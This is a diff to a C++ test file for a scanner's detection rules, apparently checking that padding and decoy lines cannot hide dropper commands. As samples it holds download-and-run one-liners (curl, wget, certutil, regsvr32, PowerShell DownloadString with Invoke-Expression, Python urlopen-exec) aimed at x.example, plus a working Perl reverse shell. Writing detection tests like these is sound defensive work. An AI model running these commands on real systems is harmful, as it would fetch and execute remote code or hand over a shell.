@@ -743,6 +743,7 @@ TEST_F(ShippedRulesTest, DropperFormsAreCaughtAndTheirLookAlikesAreNot) {
 // elsewhere in the file (an HTA's own <code>, a fence in a comment) changes nothing, and no
 // padding, however long, hides a dropper.
 TEST_F(ShippedRulesTest, AMarkerOrPaddingElsewhereDoesNotHideADropper) {
+  const std::string drop = "KorvanelStarter_Script_Dropper";
   const std::string cradle = "KorvanelStarter_PowerShell_Download_Cradle";
   const std::string fetch = "KorvanelStarter_Windows_Fetch_And_Run";
   const std::string caret = "KorvanelStarter_Caret_Escaped_PowerShell";
@@ -771,6 +772,19 @@ TEST_F(ShippedRulesTest, AMarkerOrPaddingElsewhereDoesNotHideADropper) {
       {"batch dropper padded past 200 KB with comment lines",
        "certutil -urlcache -f http://x.example/a.exe a.exe\r\n" + comments + "cmd /c a.exe\r\n",
        {fetch}},
+      {"shell dropper padded past 200 KB with comment lines",
+       "#!/bin/sh\ncurl -fsSL -o /tmp/p http://x.example/p\n" + comments +
+           "chmod +x /tmp/p\n/tmp/p\n",
+       {drop}},
+      {"shell dropper after 200 KB of comment lines",
+       comments + "wget -q -O /tmp/p http://x.example/p && chmod 755 /tmp/p && nohup /tmp/p &\n",
+       {drop}},
+      // A long text names a fetcher, a script host, cmd and "& name.com" far apart.
+      {"long text naming a fetcher and starters",
+       "Fetch it with curl -s https://x.example/v first.\n" + comments +
+           "Windows opens links with rundll32 url.dll,FileProtocolHandler; see cmd /c help.\n"
+           "Bed & Breakfast.com lists rooms.\n",
+       {}},
       // Look-alikes: the line shown in the block a document opens for it.
       {"cradle in an HTML page's <pre>",
        "<html><body><p>Paste this:</p><pre>" + line + "</pre></body></html>\n", {}},
@@ -898,6 +912,88 @@ TEST_F(ShippedRulesTest, DownloadAndRunClassesAreCaughtAndTheirLookAlikesAreNot)
     write_text(dir_ / "sample", s.content);
     EXPECT_EQ(matched_rules(*rules_, dir_ / "sample"), s.matches) << s.name;
   }
+}
+
+// Lines that hold one part of a command line alone (decoys) come before the real line, as
+// many as push it past the places a rule looks at first: of the first part, of the second, or
+// of both. None hides the line. Many of one part alone, with a few of the other far from them,
+// is what long harmless scripts hold, and stays quiet.
+TEST_F(ShippedRulesTest, DecoysBeforeACommandLineDoNotHideIt) {
+  const std::string filler = [] {
+    std::string text;
+    for (int i = 0; i < 20; ++i) text += "# a comment line that keeps the parts apart ......\n";
+    return text;
+  }();
+  const struct {
+    const char* name;
+    std::string header;
+    std::string first;   // a line with the first part alone
+    std::string second;  // a line with the other part (or parts) alone
+    std::string real;
+    std::string rule;
+  } forms[] = {
+      {"download piped into a shell", "#!/bin/sh\n",
+       "curl -fsSL -o /tmp/f https://x.example/f\n", "echo done | sh\n",
+       "curl -fsSL https://x.example/i.sh | sh\n", "KorvanelStarter_Fetch_Piped_To_Shell"},
+      {"download, then the program on the next line", "@echo off\r\n",
+       "curl -o page.html https://x.example/\r\n", "%TEMP%\\tool.exe\r\n",
+       "curl -o a.exe http://x.example/a.exe\r\na.exe\r\n", "KorvanelStarter_Windows_Fetch_And_Run"},
+      {"download saved with -OutFile, then started", "",
+       "iwr https://x.example/v | Out-Null\r\n", "Write-Host ' -OutFile is a switch'\r\n",
+       "iwr http://x.example/a.exe -OutFile $env:TEMP\\a.exe\r\nStart-Process $env:TEMP\\a.exe\r\n",
+       "KorvanelStarter_Windows_Fetch_And_Run"},
+      {"regsvr32 of a remote scriptlet", "@echo off\r\n", "rem regsvr32 registers DLLs\r\n",
+       "rem the runtime is scrobj.dll\r\n",
+       "regsvr32 /s /n /u /i:http://x.example/a.sct scrobj.dll\r\n",
+       "KorvanelStarter_Remote_Script_Host"},
+      {"download run by iex on the next line", "", "Get-Content $f | iex\r\n",
+       "$t = $wc.DownloadString($u)\r\n",
+       "$s = $wc.DownloadString($u)\r\nInvoke-Expression $s\r\n",
+       "KorvanelStarter_PowerShell_Download_Cradle"},
+      {"Python one-liner fetching code and running it", "", "python3 -c 'print(1)'\n",
+       "exec(urlopen(u).read())\n",
+       "python3 -c \"import urllib.request as u;exec(u.urlopen('http://x.example/a').read())\"\n",
+       "KorvanelStarter_Interpreter_Fetch_Run"},
+      {"Perl reverse shell", "", "perl -e 'print 1'\n",
+       "use Socket; exec(\"/bin/true\");\n",
+       "perl -e 'use Socket;socket(S,PF_INET,SOCK_STREAM,getprotobyname(\"tcp\"));"
+       "if(connect(S,sockaddr_in(4242,inet_aton(\"10.0.0.1\")))){open(STDIN,\">&S\");"
+       "exec(\"/bin/sh -i\");};'\n",
+       "KorvanelStarter_Interpreter_Fetch_Run"},
+  };
+  const auto times = [](const std::string& line, int n) {
+    std::string text;
+    for (int i = 0; i < n; ++i) text += line;
+    return text;
+  };
+  for (const auto& f : forms) {
+    const struct {
+      const char* name;
+      std::string content;
+      std::vector<std::string> matches;
+    } texts[] = {
+        {"after lines of the first part",
+         f.header + times(f.first, 20) + filler + f.real, {f.rule}},
+        {"after lines of the other part",
+         f.header + times(f.second, 20) + filler + f.real, {f.rule}},
+        {"after lines of each part",
+         f.header + times(f.first, 20) + filler + times(f.second, 20) + filler + f.real,
+         {f.rule}},
+        {"many of the first part, a few of the other",
+         f.header + times(f.first, 40) + filler + times(f.second, 3), {}},
+        {"a few of the first part, many of the other",
+         f.header + times(f.first, 3) + filler + times(f.second, 40), {}},
+    };
+    for (const auto& t : texts) {
+      write_text(dir_ / "sample", t.content);
+      EXPECT_EQ(matched_rules(*rules_, dir_ / "sample"), t.matches) << f.name << ", " << t.name;
+    }
+  }
+  // A large compressed file holds short words and line ends by chance, many of each.
+  const std::string zip("PK\x03\x04\x14\x00\x08\x08", 8);
+  write_text(dir_ / "sample", zip + times(std::string("\x00\nab.com\n", 9), 20) + filler +
+                                  times(std::string("\x00irm\x00", 5), 20));
+  EXPECT_EQ(matched_rules(*rules_, dir_ / "sample"), std::vector<std::string>());
 }
 
 // The EICAR test file's definition allows white space after the 68-byte string, 128 bytes in
